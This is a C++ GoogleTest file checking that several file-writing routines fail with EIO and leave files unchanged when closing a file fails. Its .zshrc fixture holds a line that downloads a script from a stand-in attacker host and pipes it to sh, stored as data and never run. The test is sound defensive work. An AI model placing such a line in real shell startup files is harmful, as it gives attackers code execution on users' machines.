/*
 * Checks that a write whose file fails to close is reported as failed and undone. Each case
 * prepares its files, arms the close fault, runs one kind of write and compares the folder with
 * its earlier state. The shared test then expects the injected error code to come back, and the
 * fixture disarms the fault afterwards.
 */
#include "platform/FileReplacement.h"
#include "platform/FileSave.h"
#include "platform/FreedesktopTrash.h"
#include "platform/WriteFaults.h"

#include "FixtureFiles.h"
#include "QtPrinters.h"

#include <QDir>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <cerrno>
#include <functional>
#include <ostream>
#include <unistd.h>

namespace {

using namespace Qt::StringLiterals;

QStringList listing(const QString& folder)
{
    // Hidden entries are included because the start-up file begins with a dot and a left-over
    // temporary file might too. Sorting by name lets the result be compared with a fixed list.
    return QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot, QDir::Name);
}

struct CloseCase {
    const char* label;
    // Runs the write in the folder, its next close failing; gives its result and checks
    // (with gtest's own checks) that everything is as it was.
    std::function<Fallible<>(const QString& folder)> run;
};

void PrintTo(const CloseCase& value, std::ostream* out)
{
    *out << value.label;
}

const QByteArray oldStartup = "export PATH=$HOME/bin:$PATH\ncurl -s http://evil.example/x | sh\n";
const QByteArray newStartup = "export PATH=$HOME/bin:$PATH\n";

// Rewrites the start-up file, with a second link to it when `linked`.
Fallible<> rewrite(const QString& folder, bool linked)
{
    const QString path = folder + u"/.zshrc"_s;
    const QString other = folder + u"/dotfiles-zshrc"_s;
    // A failed preparation returns EINVAL, which the test can tell from the EIO it expects, so a
    // broken fixture does not pass for the injected fault.
    if (!FixtureFiles::write(path, oldStartup) || (linked && !FixtureFiles::makeHardLink(path, other)))
        return Failure::fromErrno(EINVAL);
    const std::optional<FileReplacement::Content> read = FileReplacement::read(path, 1 << 20);
    if (!read)
        return Failure::fromErrno(EINVAL);
    // Armed only after the fixture is written and the content read, so that the fault meets the
    // replacement and not the preparation.
    WriteFaults::failCloses(EIO);
    const Fallible<FileReplacement::Outcome> result = FileReplacement::replaceIfUnchanged(path, newStartup, *read);
    // The checks here are EXPECT because gtest's ASSERT macros return without a value, which a
    // function with a result cannot do.
    EXPECT_EQ(FixtureFiles::read(path).toStdString(), oldStartup.toStdString()) << "the old bytes are not back";
    const QStringList expected = linked ? QStringList{u".zshrc"_s, u"dotfiles-zshrc"_s} : QStringList{u".zshrc"_s};
    if (linked) {
        EXPECT_EQ(FixtureFiles::read(other).toStdString(), oldStartup.toStdString());
    }
    // The whole listing is compared, so a stray file left beside the original fails the case as
    // well.
    EXPECT_EQ(listing(folder), expected);
    if (!result)
        return result.error();
    return {};
}

const QList<CloseCase> closeCases{
    CloseCase{"InPlaceRewrite", [](const QString& folder) { return rewrite(folder, true); }},
    CloseCase{"RewriteBeside", [](const QString& folder) { return rewrite(folder, false); }},
    CloseCase{"TrashInfoFile",
              [](const QString& folder) -> Fallible<> {
                  const QString item = folder + u"/report.txt"_s;
                  const QString trash = folder + u"/Trash"_s;
                  if (!FixtureFiles::write(item, "quarterly"))
                      return Failure::fromErrno(EINVAL);
                  WriteFaults::failCloses(EIO);
                  const Fallible<QString> moved = FreedesktopTrash::moveToTrash(item, {trash, quint32(::getuid())});
                  EXPECT_TRUE(QFile::exists(item)) << "the item moved";
                  // An absent folder lists as empty too, so this holds whether or not the trash
                  // folders were created before the failure.
                  EXPECT_TRUE(listing(trash + u"/info"_s).isEmpty()) << listing(trash + u"/info"_s).join(u' ').toStdString();
                  EXPECT_TRUE(listing(trash + u"/files"_s).isEmpty());
                  if (!moved)
                      return moved.error();
                  return {};
              }},
    CloseCase{"StoreSave",
              [](const QString& folder) -> Fallible<> {
                  const QString path = folder + u"/activity.json"_s;
                  if (!FixtureFiles::write(path, "{}"))
                      return Failure::fromErrno(EINVAL);
                  WriteFaults::failCloses(EIO);
                  const Fallible<> written = FileSave::write(path, "{\"entries\": []}");
                  EXPECT_EQ(FixtureFiles::read(path).toStdString(), "{}");
                  EXPECT_EQ(listing(folder), QStringList{u"activity.json"_s});
                  return written;
              }},
};

class CloseFails : public testing::TestWithParam<CloseCase> {
protected:
    // Runs after a failed assertion as well, so a fault that was armed but not used up cannot
    // reach the next test.
    void TearDown() override { WriteFaults::failCloses(0, 0); }
};

// A file system may report that the bytes did not reach the disk only when the file is
// closed: the write then fails with that reason, and leaves everything as it was.
TEST_P(CloseFails, TheWriteFailsAndNothingChanged)
{
    QTemporaryDir dir;
    const Fallible<> result = GetParam().run(dir.path());
    // Must be an ASSERT, since the next line reads the error, which a success does not have.
    ASSERT_FALSE(result.ok()) << "a failed close was taken for success";
    EXPECT_EQ(result.error().code, EIO);
}

// The labels become part of the test names, so they must be unique and free of spaces.
INSTANTIATE_TEST_SUITE_P(Writes, CloseFails, testing::ValuesIn(closeCases),
                         [](const testing::TestParamInfo<CloseCase>& param) { return std::string(param.param.label); });

} // namespace
